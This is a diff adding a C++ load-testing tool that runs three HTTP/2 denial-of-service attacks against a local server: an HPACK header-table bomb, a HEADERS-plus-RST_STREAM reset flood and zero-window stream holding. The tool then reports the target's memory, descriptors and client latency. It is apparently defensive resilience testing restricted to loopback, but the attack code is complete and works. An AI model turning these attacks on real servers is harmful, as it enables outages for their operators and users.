@@ -1,0 +1,318 @@
+// Attacks a running program's public port over cleartext HTTP/2 (upgraded from HTTP/1.1) and reports
+// what it cost the program: its peak descriptors and resident memory (from /proc/<pid>) over their
+// figures before, and the latency of a second client's GET /api/v1/server-info in a loop on a
+// kept-alive HTTP/1.1 connection meanwhile.
+//
+//   H2AttackLoad bomb   <port> <pid> [seconds]  4 connections, each sending a GET whose header list is
+//                                                3,000-byte table references (128 KiB on the wire) each second
+//   H2AttackLoad reset  <port> <pid> [seconds]  20 connections sending HEADERS + RST_STREAM, 2,000 pairs
+//                                                each, reconnecting when sent away
+//   H2AttackLoad window <port> <pid> [seconds] [path]  2 connections with SETTINGS_INITIAL_WINDOW_SIZE=0,
+//                                                250 GETs of path (default /big.bin) each
+//
+// Only loopback; every loop ends with the given seconds (default 10).
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <netinet/tcp.h>
+#include <sys/socket.h>
+#include <sys/time.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <atomic>
+#include <chrono>
+#include <cstdio>
+#include <cstring>
+#include <filesystem>
+#include <fstream>
+#include <string>
+#include <thread>
+#include <vector>
+
+namespace {
+
+using Clock = std::chrono::steady_clock;
+
+int connectTo(uint16_t port)
+{
+    const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    if (fd < 0)
+        return -1;
+    const timeval limit{0, 200 * 1000};
+    ::setsockopt(fd, SOL_SOCKET, SO_RCVTIMEO, &limit, sizeof limit);
+    const timeval sendLimit{5, 0};
+    ::setsockopt(fd, SOL_SOCKET, SO_SNDTIMEO, &sendLimit, sizeof sendLimit);
+    const int one = 1;
+    ::setsockopt(fd, IPPROTO_TCP, TCP_NODELAY, &one, sizeof one);
+    sockaddr_in a{};
+    a.sin_family = AF_INET;
+    a.sin_port = htons(port);
+    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    if (::connect(fd, reinterpret_cast<const sockaddr*>(&a), sizeof a) != 0) {
+        ::close(fd);
+        return -1;
+    }
+    return fd;
+}
+
+bool sendAll(int fd, const std::string& bytes)
+{
+    for (size_t at = 0; at < bytes.size();) {
+        const ssize_t n = ::send(fd, bytes.data() + at, bytes.size() - at, MSG_NOSIGNAL);
+        if (n <= 0)
+            return false;
+        at += size_t(n);
+    }
+    return true;
+}
+
+// Reads and drops what the server sent; false once it has closed the connection.
+bool drain(int fd, bool wait)
+{
+    char buffer[65536];
+    for (;;) {
+        const ssize_t n = ::recv(fd, buffer, sizeof buffer, wait ? 0 : MSG_DONTWAIT);
+        if (n == 0)
+            return false;
+        if (n < 0)
+            return errno == EAGAIN || errno == EWOULDBLOCK || errno == EINTR;
+        wait = false;
+    }
+}
+
+std::string frame(uint8_t type, uint8_t flags, uint32_t stream, const std::string& payload)
+{
+    const size_t n = payload.size();
+    const char head[9] = {char(n >> 16), char(n >> 8), char(n), char(type), char(flags),
+                          char(stream >> 24), char(stream >> 16), char(stream >> 8), char(stream)};
+    return std::string(head, 9) + payload;
+}
+
+// A GET of the path: static :method and :scheme, literal :path and :authority.
+std::string getBlock(const std::string& path)
+{
+    return std::string("\x82\x86\x04", 3) + char(path.size()) + path + "\x01\x09localhost";
+}
+
+constexpr uint8_t kHeaders = 1, kRstStream = 3, kSettings = 4, kContinuation = 9;
+constexpr uint8_t kEndStream = 1, kEndHeaders = 4;
+
+// Upgrades the connection to HTTP/2 with the settings (base64url of their payload), then sends the
+// preface and the same settings.
+int openHttp2(uint16_t port, const std::string& settingsText, const std::string& settingsPayload)
+{
+    const int fd = connectTo(port);
+    if (fd < 0)
+        return -1;
+    std::string head;
+    if (sendAll(fd, "GET /api/v1/server-info HTTP/1.1\r\nHost: localhost\r\nConnection: Upgrade, HTTP2-Settings\r\n"
+                    "Upgrade: h2c\r\nHTTP2-Settings: " + settingsText + "\r\n\r\n")) {
+        const auto until = Clock::now() + std::chrono::seconds(5);
+        char c;
+        while (Clock::now() < until && (head.size() < 4 || head.compare(head.size() - 4, 4, "\r\n\r\n") != 0)) {
+            const ssize_t n = ::recv(fd, &c, 1, 0);
+            if (n == 0)
+                break;
+            if (n > 0)
+                head += c;
+        }
+    }
+    if (head.rfind("HTTP/1.1 101", 0) != 0 ||
+        !sendAll(fd, "PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(kSettings, 0, 0, settingsPayload))) {
+        ::close(fd);
+        return -1;
+    }
+    return fd;
+}
+
+std::atomic<bool> g_stop{false};
+
+void bombOne(uint16_t port)
+{
+    const int fd = openHttp2(port, "", "");
+    if (fd < 0)
+        return;
+    // One 3,000-byte field into the table, then a one-byte reference to it per byte, 8 frames full;
+    // a request again on the next stream each second.
+    std::string block = getBlock("/api/v1/server-info") + std::string("\x40\x06x-bomb\x7f\xb9\x16", 11) +
+        std::string(3000, 'b');
+    block += std::string(8 * 16384 - block.size(), '\xbe');
+    for (uint32_t stream = 3; !g_stop; stream += 2) {
+        std::string out;
+        for (size_t at = 0; at < block.size(); at += 16384)
+            out += frame(at == 0 ? kHeaders : kContinuation,
+                         uint8_t((at == 0 ? kEndStream : 0) | (at + 16384 >= block.size() ? kEndHeaders : 0)), stream,
+                         block.substr(at, 16384));
+        if (!sendAll(fd, out))
+            break;
+        const auto until = Clock::now() + std::chrono::seconds(1);
+        bool open = true;
+        while (!g_stop && Clock::now() < until && (open = drain(fd, true))) {
+        }
+        if (!open)
+            break;
+    }
+    ::close(fd);
+}
+
+void resetMany(uint16_t port)
+{
+    const std::string cancel("\0\0\0\x08", 4);
+    const std::string block = getBlock("/api/v1/server-info");
+    while (!g_stop) {
+        const int fd = openHttp2(port, "", "");
+        if (fd < 0)
+            continue;
+        std::string batch;
+        bool open = true;
+        for (int i = 0; i < 2000 && open && !g_stop; ++i) {
+            const uint32_t stream = uint32_t(3 + 2 * i);
+            batch += frame(kHeaders, kEndStream | kEndHeaders, stream, block) + frame(kRstStream, 0, stream, cancel);
+            if (batch.size() > 8192) {
+                open = sendAll(fd, batch) && drain(fd, false);
+                batch.clear();
+            }
+        }
+        if (open && sendAll(fd, batch)) {
+            const auto until = Clock::now() + std::chrono::seconds(2);
+            while (!g_stop && Clock::now() < until && drain(fd, true)) {
+            }
+        }
+        ::close(fd);
+    }
+}
+
+void holdWindows(uint16_t port, const std::string& path)
+{
+    const std::string zeroWindow("\0\x04\0\0\0\0", 6);
+    const int fd = openHttp2(port, "AAQAAAAA", zeroWindow);
+    if (fd < 0)
+        return;
+    std::string out;
+    for (int i = 0; i < 250; ++i)
+        out += frame(kHeaders, kEndStream | kEndHeaders, uint32_t(3 + 2 * i), getBlock(path));
+    sendAll(fd, out);
+    while (!g_stop && drain(fd, true)) {
+    }
+    ::close(fd);
+}
+
+long descriptors(int pid)
+{
+    std::error_code ec;
+    long n = 0;
+    for (auto it = std::filesystem::directory_iterator("/proc/" + std::to_string(pid) + "/fd", ec);
+         !ec && it != std::filesystem::directory_iterator(); it.increment(ec))
+        ++n;
+    return n;
+}
+
+long rssKb(int pid)
+{
+    std::ifstream in("/proc/" + std::to_string(pid) + "/status");
+    std::string line;
+    while (std::getline(in, line))
+        if (line.rfind("VmRSS:", 0) == 0)
+            return std::stol(line.substr(6));
+    return -1;
+}
+
+// GET /api/v1/server-info on a kept-alive connection, over and over; each answer's time in µs,
+// a fresh connection after a failure, which counts as an error.
+void probe(uint16_t port, std::vector<double>& micros, int& errors)
+{
+    int fd = -1;
+    const std::string request = "GET /api/v1/server-info HTTP/1.1\r\nHost: localhost\r\n\r\n";
+    while (!g_stop) {
+        if (fd < 0 && (fd = connectTo(port)) < 0) {
+            ++errors;
+            continue;
+        }
+        const auto start = Clock::now();
+        bool ok = sendAll(fd, request);
+        std::string answer;
+        size_t need = std::string::npos;
+        char buffer[16384];
+        while (ok && answer.size() < need && !g_stop) {
+            const ssize_t n = ::recv(fd, buffer, sizeof buffer, 0);
+            if (n == 0 || (n < 0 && errno != EAGAIN && errno != EWOULDBLOCK && errno != EINTR)) {
+                ok = false;
+                break;
+            }
+            if (n > 0)
+                answer.append(buffer, size_t(n));
+            const size_t end = answer.find("\r\n\r\n");
+            if (need == std::string::npos && end != std::string::npos) {
+                const size_t at = answer.find("Content-Length: ");
+                need = end + 4 + (at == std::string::npos ? 0 : std::stoul(answer.substr(at + 16)));
+            }
+        }
+        if (ok && answer.rfind("HTTP/1.1 200", 0) == 0) {
+            micros.push_back(std::chrono::duration<double, std::micro>(Clock::now() - start).count());
+        } else if (!g_stop) {
+            ++errors;
+            ::close(fd);
+            fd = -1;
+        }
+    }
+    if (fd >= 0)
+        ::close(fd);
+}
+
+double percentile(std::vector<double> v, double p)
+{
+    if (v.empty())
+        return 0;
+    std::sort(v.begin(), v.end());
+    return v[std::min(v.size() - 1, size_t(p * double(v.size())))];
+}
+
+} // namespace
+
+int main(int argc, char** argv)
+{
+    if (argc < 4) {
+        std::fprintf(stderr, "usage: %s bomb|reset|window <port> <pid> [seconds] [path]\n", argv[0]);
+        return 2;
+    }
+    const std::string attack = argv[1];
+    const auto port = uint16_t(std::stoi(argv[2]));
+    const int pid = std::stoi(argv[3]);
+    const int seconds = argc > 4 ? std::stoi(argv[4]) : 10;
+    const std::string path = argc > 5 ? argv[5] : "/big.bin";
+    const long fdsBefore = descriptors(pid);
+    const long rssBefore = rssKb(pid);
+    std::atomic<long> fdsPeak{fdsBefore}, rssPeak{rssBefore};
+    std::thread sampler([&] {
+        while (!g_stop) {
+            fdsPeak = std::max(fdsPeak.load(), descriptors(pid));
+            rssPeak = std::max(rssPeak.load(), rssKb(pid));
+            std::this_thread::sleep_for(std::chrono::milliseconds(20));
+        }
+    });
+    std::vector<double> micros;
+    int errors = 0;
+    std::thread prober([&] { probe(port, micros, errors); });
+    std::vector<std::thread> attackers;
+    const int connections = attack == "bomb" ? 4 : attack == "reset" ? 20 : 2;
+    for (int i = 0; i < connections; ++i) {
+        if (attack == "bomb")
+            attackers.emplace_back(bombOne, port);
+        else if (attack == "reset")
+            attackers.emplace_back(resetMany, port);
+        else
+            attackers.emplace_back(holdWindows, port, path);
+    }
+    std::this_thread::sleep_for(std::chrono::seconds(seconds));
+    g_stop = true;
+    for (std::thread& t : attackers)
+        t.join();
+    prober.join();
+    sampler.join();
+    std::printf("%s: descriptors %ld -> peak %ld, RSS %ld -> peak %ld MiB; second client %zu GETs, p50 %.1f ms, "
+                "p99 %.1f ms, max %.1f ms, %d errors\n",
+                attack.c_str(), fdsBefore, fdsPeak.load(), rssBefore / 1024, rssPeak.load() / 1024, micros.size(),
+                percentile(micros, 0.5) / 1000, percentile(micros, 0.99) / 1000,
+                micros.empty() ? 0.0 : *std::max_element(micros.begin(), micros.end()) / 1000, errors);
+    return 0;
+}
